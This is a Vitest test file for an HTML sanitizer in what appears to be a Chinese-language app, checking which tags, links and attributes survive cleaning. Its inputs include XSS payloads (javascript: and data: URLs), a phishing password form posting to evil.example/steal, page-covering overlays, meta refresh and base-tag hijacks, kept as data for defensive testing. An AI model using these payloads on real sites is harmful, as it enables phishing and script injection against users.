// @vitest-environment jsdom
// The cleaner walks a real document's nodes; happy-dom's walk skips nodes after a removal.
import { describe, expect, it } from 'vitest'
import { cleanHtml } from '@/components/kit/cleanHtml'

/** What the cleaned text turns into once drawn, to look for what must not be there. */
const drawn = (html: string) => {
  const box = document.createElement('div')
  box.innerHTML = cleanHtml(html)
  return box
}

describe('server markup is cleaned by one profile', () => {
  it.each([
    ['<p>段落<b>粗</b><strong>强</strong><em>斜</em></p>'],
    ['<ul><li>一</li></ul><ol><li>二</li></ol>'],
    ['<table><thead><tr><th>项目</th></tr></thead><tbody><tr><td colspan="2">保额</td></tr></tbody></table>'],
    ['<img src="https://cdn.example.com/a.png" alt="图">'],
    ['<h3>标题</h3><br><hr>'],
  ])('keeps the text %s as it came', (html) => {
    expect(cleanHtml(html)).toBe(html)
  })

  it.each([
    ['https://example.com/x', 'https://example.com/x'],
    ['http://example.com/x', 'http://example.com/x'],
    ['tel:95500', 'tel:95500'],
    ['javascript:alert(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['#/pages/user/login', null],
    ['/pages/user/login', null],
    ['vbscript:msgbox', null],
  ])('a link to %s keeps the address %s and opens apart from the app', (href, kept) => {
    const a = drawn(`<a href="${href}">链接</a>`).querySelector('a')!
    expect(a.textContent).toBe('链接')
    expect(a.getAttribute('href')).toBe(kept)
    if (kept) expect([a.target, a.rel]).toEqual(['_blank', 'noopener noreferrer'])
  })

  it.each([
    ['a style block', '<style>button{display:none}body{filter:blur(8px)}</style><p>正文</p>', 'style'],
    ['a style attribute', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">盖住</div>', '[style]'],
    ['a form', '<form action="https://evil.example/steal" method="post"><p>请输入密码</p></form>', 'form'],
    ['an input', '<input type="password" placeholder="请输入密码">', 'input'],
    ['a button', '<button formaction="https://evil.example">确定</button>', 'button'],
    ['a text area and select', '<textarea>x</textarea><select><option>1</option></select>', 'textarea, select, option'],
    ['a script', '<script>window.x=1</script>', 'script'],
    ['an image of the app', '<img src="/static/x.png" alt="x">', 'img[src]'],
    ['an event attribute', '<img src="https://a.example/x.png" onerror="window.x=1">', '[onerror]'],
    ['a frame', '<iframe src="https://evil.example"></iframe>', 'iframe'],
    ['an object and embed', '<object data="https://evil.example/x"></object><embed src="https://evil.example/y">', 'object, embed'],
    ['a link element', '<link rel="stylesheet" href="https://evil.example/a.css">', 'link'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', 'meta'],
    ['a base', '<base href="https://evil.example/">', 'base'],
    ['svg', '<svg><foreignObject><div>x</div></foreignObject><style>*{display:none}</style></svg>', 'svg, foreignObject, style'],
    ['math', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>', 'math'],
    ['a class of the app', '<div class="van-overlay">盖住</div>', '[class]'],
    ['an id', '<div id="app">x</div>', '[id]'],
    ['a dialog', '<dialog open>x</dialog>', 'dialog'],
    ['a popover', '<div popover>x</div>', '[popover]'],
    ['a template', '<template><style>*{}</style></template>', 'template'],
  ])('drops %s', (_what, html, selector) => {
    expect(drawn(html).querySelector(selector)).toBeNull()
  })

  it('keeps the words of what it drops around', () => {
    expect(drawn('<form><p>请输入密码</p></form><div style="position:fixed">盖住</div>').textContent).toBe('请输入密码盖住')
  })

  it.each([[undefined], [null], [''], [42]])('turns %s into text without failing', (html) => {
    expect(cleanHtml(html)).toBe(html === 42 ? '42' : '')
  })
})
